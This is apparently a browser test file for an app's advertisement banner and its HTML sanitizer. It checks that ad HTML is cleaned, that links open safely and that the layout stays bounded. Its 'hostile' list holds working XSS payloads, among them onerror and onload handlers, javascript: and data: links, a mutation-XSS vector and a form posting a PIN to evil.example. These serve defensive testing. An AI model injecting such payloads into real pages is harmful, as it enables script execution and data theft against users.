import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { page } from 'vitest/browser';
import { AdvertisementService } from '../../../core/services/backend/AdvertisementService';
import { renderInApp } from '../../../testing/renderInApp';
import { Advertisement } from '../../../models/Advertisement';
import { resetContainer } from '../../../providers/state/providers';
import { AdvertisementWidget } from './AdvertisementWidget';
import { MAX_NESTING, sanitizeAdvertisementHtml } from './advertisementHtml';

const HOUR = 3_600_000;
const iso = (ms: number) => new Date(ms).toISOString();

function ad(id: string, html: string, fields: Record<string, unknown> = {}): Advertisement {
  return Advertisement.fromPocketBaseMap({
    id,
    title: `Ad ${id}`,
    html_content: html,
    is_active: true,
    start_date: iso(Date.now() - HOUR),
    end_date: null,
    priority: 0,
    created: iso(Date.now() - HOUR),
    updated: iso(Date.now() - HOUR),
    ...fields,
  });
}

async function showBanner(ads: Advertisement[]) {
  vi.spyOn(AdvertisementService, 'getAllAdvertisements').mockResolvedValue(ads);
  const rendered = await renderInApp(
    <div className="banner-host">
      <p>Above the banner</p>
      <AdvertisementWidget />
      <p data-testid="below">Below the banner</p>
    </div>,
  );
  return rendered;
}

const hostile: [string, string][] = [
  ['an image with an error handler', `<img src="x" onerror="window.__xss='img'">`],
  ['a javascript: link', `<a href="javascript:window.__xss='js'">js link</a>`],
  ['an encoded javascript: link', `<a href="&#106;ava&#x73;cript:window.__xss='enc'">encoded link</a>`],
  ['a scheme-less link', `<a href="evil.example/page">scheme-less link</a>`],
  ['a protocol-relative link', `<a href="//evil.example/page">relative link</a>`],
  ['a data: link', `<a href="data:text/html,<script>alert(1)</script>">data link</a>`],
  ['a script tag', `<script>window.__xss='script'</script>`],
  ['a style tag', `<style>body { display: none } .nav-page { visibility: hidden }</style>`],
  [
    'an SVG with onload and a link',
    `<svg onload="window.__xss='svg'"><a xlink:href="javascript:alert(1)"><text>svg link</text></a></svg>`,
  ],
  ['a form', `<form action="https://evil.example/steal"><input name="pin" value="1"><button>Send</button></form>`],
  [
    'a full-screen overlay',
    `<div style="position:fixed;inset:0;z-index:99999;background:red" class="nav-page">overlay</div>`,
  ],
  [
    'frames and objects',
    `<iframe src="https://evil.example/frame"></iframe><object data="https://evil.example/o"></object><embed src="https://evil.example/e">`,
  ],
  [
    'media with handlers',
    `<video src="https://evil.example/v.mp4" onerror="window.__xss='video'"></video><audio src="x" onerror="window.__xss='audio'"></audio>`,
  ],
  ['a plain-http tracker image', `<img src="http://evil.example/pixel.gif">`],
  [
    'a nested mutation vector',
    `<math><mtext><table><mglyph><style><img src="x" onerror="window.__xss='mxss'"></style></mglyph></table></mtext></math>`,
  ],
  [
    'an autofocus and toggle handler',
    `<details open ontoggle="window.__xss='toggle'"><summary>s</summary></details><input autofocus onfocus="window.__xss='focus'">`,
  ],
  [
    'a redirect and a base',
    `<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="https://evil.example/">`,
  ],
  ['a link that handles its own click', `<a href="#top" onclick="window.__xss='onclick'" target="_top">hash link</a>`],
];

const xssWindow = window as Window & { __xss?: string };
const requestsToEvil = () =>
  performance.getEntriesByType('resource').filter((e) => e.name.includes('evil.example') || e.name.endsWith('/x'));

beforeEach(() => {
  resetContainer();
  delete xssWindow.__xss;
});
afterEach(() => {
  vi.restoreAllMocks();
});

describe('advertisement banner', () => {
  it('shows only the running advertisements, in order, with a title only where it has one', async () => {
    const now = Date.now();
    await showBanner([
      ad('a', '<p>First <b>bold</b></p>'),
      ad('b', '<p>Inactive</p>', { is_active: false }),
      ad('c', '<p>Ended a second ago</p>', { end_date: iso(now - 1000) }),
      ad('d', '<p>Not started</p>', { start_date: iso(now + HOUR) }),
      ad('e', '<p>No title</p>', { title: '' }),
    ]);
    await expect.element(page.getByText('First', { exact: false })).toBeVisible();
    const cards = () => Array.from(document.querySelectorAll('.advertisement-card'), (c) => c.textContent);
    expect(cards()).toEqual(['Ad aFirst bold', 'No title']);
    expect(document.querySelector('.advertisement-content b')?.textContent).toBe('bold');
  });

  it('takes no room while nothing runs', async () => {
    await showBanner([ad('b', '<p>Inactive</p>', { is_active: false })]);
    await expect.element(page.getByTestId('below')).toBeVisible();
    expect(document.querySelector('.advertisement-banner')).toBeNull();
  });

  it('runs none of the hostile HTML, lets none of it cover the screen and opens none of its links', async () => {
    const alerts = vi.spyOn(window, 'alert').mockImplementation(() => undefined);
    const { platform: device } = await showBanner(
      hostile.map(([name, html], i) => ad(String(i), html, { title: name })),
    );
    await expect.poll(() => document.querySelectorAll('.advertisement-card').length).toBe(hostile.length);
    // Handlers would have had their chance by now (images fail, focus and toggle fire at once).
    await new Promise((resolve) => setTimeout(resolve, 300));

    const content = document.querySelectorAll('.advertisement-content');
    const html = Array.from(content, (c) => c.innerHTML).join('\n');
    expect(html).not.toMatch(
      /<(script|style|svg|form|input|button|iframe|object|embed|video|audio|math|meta|base|details|div)\b/i,
    );
    expect(html).not.toMatch(/\s(on\w+|style|class|target|xlink:href)=/i);
    expect(html).not.toMatch(/javascript:|data:|evil\.example/i);

    for (const link of document.querySelectorAll<HTMLAnchorElement>('.advertisement-content a')) {
      link.click();
    }
    await new Promise((resolve) => setTimeout(resolve, 100));
    expect(device.urlOpener.opened).toEqual([]);
    expect(xssWindow.__xss).toBeUndefined();
    expect(alerts).not.toHaveBeenCalled();
    expect(requestsToEvil()).toEqual([]);
    expect(location.hash).toBe('');

    // Everything an advertisement shows lies inside its card, and the page's own parts stay on top of nothing.
    for (const card of document.querySelectorAll('.advertisement-card')) {
      const box = card.getBoundingClientRect();
      for (const el of card.querySelectorAll('.advertisement-content *')) {
        const r = el.getBoundingClientRect();
        if (r.width === 0 && r.height === 0) continue;
        expect(r.left).toBeGreaterThanOrEqual(box.left - 0.5);
        expect(r.right).toBeLessThanOrEqual(box.right + 0.5);
        expect(r.top).toBeGreaterThanOrEqual(box.top - 0.5);
        expect(r.bottom).toBeLessThanOrEqual(box.bottom + 0.5);
      }
    }
    const banner = document.querySelector('.advertisement-banner')!.getBoundingClientRect();
    for (const [x, y] of [
      [5, 5],
      [195, 422],
      [385, 839],
    ] as const) {
      const hit = document.elementFromPoint(x, y);
      if (y < banner.top || y > banner.bottom) expect(hit?.closest('.advertisement-content')).toBeNull();
    }
    expect(document.body.style.display).toBe('');
    expect(getComputedStyle(document.body).display).not.toBe('none');
  });

  it.each([
    ['https://example.org/offer?x=1', 'web page'],
    ['mailto:offers@example.org', 'mail address'],
    ['tel:+4930123456', 'telephone number'],
  ])('opens a %s link (%s) through the URL opener, and the page stays', async (href) => {
    const { platform: device } = await showBanner([ad('l', `<p>See <a href="${href}">the offer</a></p>`)]);
    await page.getByText('the offer', { exact: true }).click();
    await expect.poll(() => device.urlOpener.opened).toEqual([href]);
    expect(location.href).not.toContain('example.org');
  });

  it.each([
    ['a dialler code', 'tel:*21*0123%23', null],
    ['a dialler code with a raw #', 'tel:%2A%2306%23', null],
    ['a number with parameters', 'tel:5551234;phone-context=x', null],
    [
      'a mail link with copies',
      'mailto:offers@example.org?cc=c@evil.example&subject=Hi&bcc=d@evil.example',
      'mailto:offers@example.org?subject=Hi',
    ],
  ])('keeps of %s only what may leave the app', async (_case, href, opens) => {
    const { platform: device } = await showBanner([ad('l', `<p>See <a href="${href}">the offer</a></p>`)]);
    const link = page.getByText('the offer', { exact: true });
    await expect.element(link).toBeVisible();
    expect(link.element().getAttribute('href')).toBe(opens);
    await link.click();
    await new Promise((resolve) => setTimeout(resolve, 50));
    expect(device.urlOpener.opened).toEqual(opens === null ? [] : [opens]);
  });

  it('keeps a long advertisement inside a card of bounded height, scrolled within', async () => {
    await showBanner([ad('long', `<p>Start${'<br>line'.repeat(20_000)}</p>`)]);
    await expect.poll(() => document.querySelector('.advertisement-card')).not.toBeNull();
    const card = document.querySelector('.advertisement-card')!.getBoundingClientRect();
    expect(card.height).toBeLessThan(320);
    const content = document.querySelector('.advertisement-content')!;
    expect(content.scrollHeight).toBeGreaterThan(content.clientHeight);
    await expect.element(page.getByTestId('below')).toBeInViewport();
  });

  it('refuses input nested past the limit at once, and cleans what nests less', () => {
    const deep = '<b>'.repeat(33_000) + 'x'.repeat(100_000 - 33_000 * 3);
    const started = performance.now();
    expect(sanitizeAdvertisementHtml(deep)).toBe('');
    expect(performance.now() - started).toBeLessThan(100);
    const nested = (n: number) => `${'<span>'.repeat(n)}offer${'</span>'.repeat(n)}`;
    expect(sanitizeAdvertisementHtml(nested(MAX_NESTING + 1))).toBe('');
    expect(sanitizeAdvertisementHtml(nested(MAX_NESTING))).toBe(nested(MAX_NESTING));
    // Tags that do not nest do not count, however many there are.
    const flat = '<p>a<br>b<img src="https://example.org/i.png"></p>'.repeat(200);
    expect(sanitizeAdvertisementHtml(flat)).toContain('<br>');
  });

  it('ignores a link that no application can open, and logs a failing opener', async () => {
    const { platform: device } = await showBanner([ad('l', `<a href="https://example.org/">the offer</a>`)]);
    device.urlOpener.answers = false;
    await page.getByText('the offer', { exact: true }).click();
    await new Promise((resolve) => setTimeout(resolve, 50));
    expect(device.urlOpener.opened).toEqual([]);

    device.urlOpener.failures.fail('canOpen');
    await page.getByText('the offer', { exact: true }).click();
    await expect.poll(() => device.log.lines.some((l) => l.startsWith('Error launching URL: '))).toBe(true);
  });
});
